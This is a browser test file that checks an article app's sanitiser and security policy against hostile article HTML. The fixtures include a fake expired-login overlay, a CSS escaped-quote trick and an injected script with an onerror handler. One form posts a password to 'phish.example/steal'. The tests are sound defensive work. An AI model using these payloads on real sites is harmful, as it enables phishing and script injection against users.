// Hostile content: an article written to take over the screen, and the policies that keep foreign
// pages and scripts out of the app and its shared article pages.
import { describe, expect, it } from 'vitest';
import type { Page } from 'playwright-core';
import { harnessOfFile, settled } from './harness';

const harness = harnessOfFile();

/**
 * Ionic can keep earlier pages in the document while they are hidden, so the selector asks for the
 * visible one.
 */
const detailPage = '.article-detail-page:visible';

/** An article body that hides the top bar and lays a fake page over everything. */
const takeover = [
  '<p>Nội dung bài viết.</p>',
  '<style>ion-header, ion-toolbar { display: none !important }</style>',
  '<div class="fake-cover" style="position: fixed; inset: 0; z-index: 99999; background: #fff; color: #000">',
  'Phiên đăng nhập đã hết hạn. Vui lòng đăng nhập lại.</div>',
  // A class of the app's own that pins its element over the whole screen.
  '<div class="shell fake-shell"><p>Đăng nhập</p></div>',
].join('');

/** Opens the first card of the home list, whose detail answers with `content` as its body. */
async function openCraftedDetail(content: string): Promise<Page> {
  const context = await harness.newContext();
  // Only the detail call is changed, and its record stays real apart from the body: content stands
  // last in the spread, so it replaces the server's own.
  await context.route('**/api/Content/Article/select', async (route) => {
    const response = await route.fetch();
    const record = (await response.json()) as Record<string, unknown>;
    await route.fulfill({ response, json: { ...record, content } });
  });
  const page = await context.newPage();
  await page.goto('/');
  const vietnamese = page.getByText('Tiếng Việt', { exact: true });
  const card = page.locator('[data-testid="article-card"]').first();
  // With empty storage the app may ask for a language first or go straight to the list. Waiting
  // for whichever shows first avoids a timeout on the one that never comes.
  await Promise.race([vietnamese.waitFor(), card.waitFor()]);
  if (await vietnamese.isVisible()) await vietnamese.click();
  await card.click();
  // Waits for the crafted element itself, which proves that the changed answer has been rendered.
  // Being attached is enough, because whether and where it shows is for the test to judge.
  await page.locator(`${detailPage} .html-viewer .fake-cover`).waitFor({ state: 'attached' });
  return page;
}

describe('an article that tries to take over the screen', () => {
  it('keeps the top bar on screen and its own pieces inside its box', async () => {
    const page = await openCraftedDetail(takeover);
    // The boxes measured below would be wrong while the page still slides in.
    await settled(page);
    await page.screenshot({ path: harness.screenshot('hostile-takeover.png') });
    const seen = await page.evaluate(() => {
      // This function runs in the browser, where the test's constants are out of reach and
      // :visible is no valid CSS, so the shown page is found by the absence of Ionic's class for
      // hidden pages.
      const detail = [...document.querySelectorAll('.article-detail-page')].find(
        (element) => !element.classList.contains('ion-page-hidden'),
      )!;
      const header = detail.querySelector('ion-header')!.getBoundingClientRect();
      const viewer = detail.querySelector('.html-viewer:has(.fake-cover)')!.getBoundingClientRect();
      // Compares all four edges, and touching edges count as inside. In a viewer reaching from 200
      // to 600, a piece from 200 to 240 passes, while one fixed to the whole screen has its top at
      // 0 and fails.
      const inside = (selector: string) => {
        const box = detail.querySelector(selector)!.getBoundingClientRect();
        return (
          box.top >= viewer.top && box.bottom <= viewer.bottom && box.left >= viewer.left && box.right <= viewer.right
        );
      };
      // The hit test returns the topmost element at a point, so a cover lying over the bar would
      // be found in its place. The bar's height is checked as well, since a hidden header measures
      // 0.
      const atTopBar = document.elementFromPoint(header.left + header.width / 2, header.top + header.height / 2);
      const atMiddle = document.elementFromPoint(window.innerWidth / 2, window.innerHeight / 2);
      // A crafted piece at the middle of the screen, (195, 422) on this phone, is no takeover in
      // itself, as the article's box may reach there. It counts only when the cover has also left
      // that box.
      return {
        styleSheets: detail.querySelectorAll('.html-viewer style').length,
        topBarShown: header.height > 0 && atTopBar?.closest('ion-header') !== null,
        coverInside: inside('.fake-cover'),
        shellInside: inside('.fake-shell'),
        middleCovered: atMiddle?.closest('.fake-cover, .fake-shell') !== null && !inside('.fake-cover'),
      };
    });
    expect(seen).toEqual({
      styleSheets: 0,
      topBarShown: true,
      coverInside: true,
      shellInside: true,
      middleCovered: false,
    });
    // The back button still works: the page is the app's, not the article's.
    await page.locator(`${detailPage} ion-back-button`).click();
    await page.locator(detailPage).waitFor({ state: 'detached' });
  });
});

describe('an article whose styles and forms try to slip past the cleaner', () => {
  it('keeps no pin hidden behind an escaped quote, and no form that would send a password elsewhere', async () => {
    const page = await openCraftedDetail(
      [
        '<p>Nội dung bài viết.</p>',
        // The backslash escapes the quote for the browser's CSS parser: what follows is a declaration of its own.
        '<div class="fake-cover" style="color: red\\&quot;; position: fixed; inset: 0; z-index: 99999">Phủ màn hình</div>',
        '<form action="http://phish.example/steal" method="post"><input type="password" name="p">',
        '<button type="submit">Đăng nhập</button></form>',
      ].join(''),
    );
    const seen = await page.evaluate(() => {
      const viewer = [...document.querySelectorAll('.article-detail-page .html-viewer')].find((v) =>
        v.querySelector('.fake-cover'),
      )!;
      const cover = viewer.querySelector<HTMLElement>('.fake-cover')!;
      return {
        position: getComputedStyle(cover).position,
        zIndex: getComputedStyle(cover).zIndex,
        forms: viewer.querySelectorAll('form').length,
        sendsAnywhere: viewer.querySelectorAll('[action], [formaction], [form]').length,
        passwordForm: viewer.querySelector<HTMLInputElement>('input[type=password]')?.form ?? null,
        text: viewer.textContent,
      };
    });
    expect(seen).toEqual({
      position: 'static',
      zIndex: 'auto',
      forms: 0,
      sendsAnywhere: 0,
      passwordForm: null,
      text: 'Nội dung bài viết.Phủ màn hìnhĐăng nhập',
    });
  });
});

/** Notes every Content-Security-Policy violation the page's documents report. */
async function watchViolations(page: Page): Promise<() => Promise<string[]>> {
  // Must be called before the page is opened: the script runs ahead of each document's own
  // scripts, so the listener also catches violations from the first load. A new document starts
  // with a new list, and the returned function reads that of the current one at the time it is
  // called.
  await page.addInitScript(() => {
    const seen: string[] = [];
    (window as unknown as { violations: string[] }).violations = seen;
    document.addEventListener('securitypolicyviolation', (event) =>
      seen.push(`${event.effectiveDirective} ${event.blockedURI}`),
    );
  });
  return () => page.evaluate(() => (window as unknown as { violations: string[] }).violations);
}

async function sharedPageAddress(): Promise<string> {
  const form = new FormData();
  form.set('site', '2001276');
  form.set('itemsPerPage', '1');
  const answer = await fetch(`${harness.server.url}/api/Content/Article/selectAll`, { method: 'POST', body: form });
  // The items come as an object with the records as its values, not as an array. One item per page
  // is enough, as only the first record's address is used.
  const items = ((await answer.json()) as { items: Record<string, { rewriteURL: string }> }).items;
  return `/m/${Object.values(items)[0].rewriteURL}`;
}

describe('policies', () => {
  it('a shared article page shows its pictures and runs no script, even one that slipped into its HTML', async () => {
    const context = await harness.newContext();
    const address = await sharedPageAddress();
    const plain = await context.newPage();
    const answer = await plain.goto(address);
    expect(answer?.headers()['content-security-policy']).toContain('sandbox');
    const picture = plain.locator('main img').first();
    // A picture's natural width is 0 until it has loaded and stays 0 if it is refused, so a value
    // above 0 shows that the policy let it through.
    await expect.poll(() => picture.evaluate((img: HTMLImageElement) => img.naturalWidth)).toBeGreaterThan(0);

    // The server's own answer, headers and all, with scripts added to its text.
    await context.route(`**${address}`, async (route) => {
      const response = await route.fetch();
      // Tries two ways to run code, an inline script and an error handler on a picture that cannot
      // load. Either would set the title to "ran", which the last check looks for.
      const body = (await response.text()).replace(
        '</main>',
        '<script>document.title = "ran"</script><svg><image href="x" onerror="document.title = \'ran\'"/></svg></main>',
      );
      await route.fulfill({ response, body });
    });
    const page = await context.newPage();
    await page.goto(address);
    await page.locator('main h1').waitFor();
    // The check that follows expects nothing to have happened, so it must wait until the scripts
    // would have had their turn.
    await page.waitForLoadState('load');
    expect(await page.title()).not.toBe('ran');
  });

  it('a page of another origin cannot frame the app', async () => {
    // "localhost" names this machine too, but it is another origin than the app's address.
    const foreign = new URL('/vimeo/video/1/config', harness.server.url.replace('127.0.0.1', 'localhost'));
    const page = await (await harness.newContext()).newPage();
    await page.goto(foreign.href);
    await page.evaluate((app) => {
      const frame = document.createElement('iframe');
      frame.src = app;
      document.body.append(frame);
    }, `${harness.server.url}/`);
    // The main frame is first in the list and the added one second, so two frames mean that index
    // 1 can be read.
    await expect.poll(() => page.frames().length).toBe(2);
    const framed = page.frames()[1];
    // Chromium puts its own error page into a frame whose content refuses to be framed. The
    // address is polled because the frame exists before its navigation ends.
    await expect.poll(() => framed.url()).toMatch(/^chrome-error:/);
  });

  it('the app works under its own policy: its lists and a detail report no violation', async () => {
    const context = await harness.newContext();
    const page = await context.newPage();
    const violations = await watchViolations(page);
    await page.goto('/');
    const vietnamese = page.getByText('Tiếng Việt', { exact: true });
    const card = page.locator('[data-testid="article-card"]').first();
    await Promise.race([vietnamese.waitFor(), card.waitFor()]);
    if (await vietnamese.isVisible()) await vietnamese.click();
    // Waits for a picture, not just the card, so that the list has put its image markup under the
    // policy before the detail opens.
    await card.locator('img').first().waitFor();
    await card.click();
    await page.locator(`${detailPage} .html-viewer`).first().waitFor();
    // Late requests can break the policy too, so the list of violations is read only after the
    // network has gone quiet.
    await page.waitForLoadState('networkidle');
    expect(await violations()).toEqual([]);
  });
});
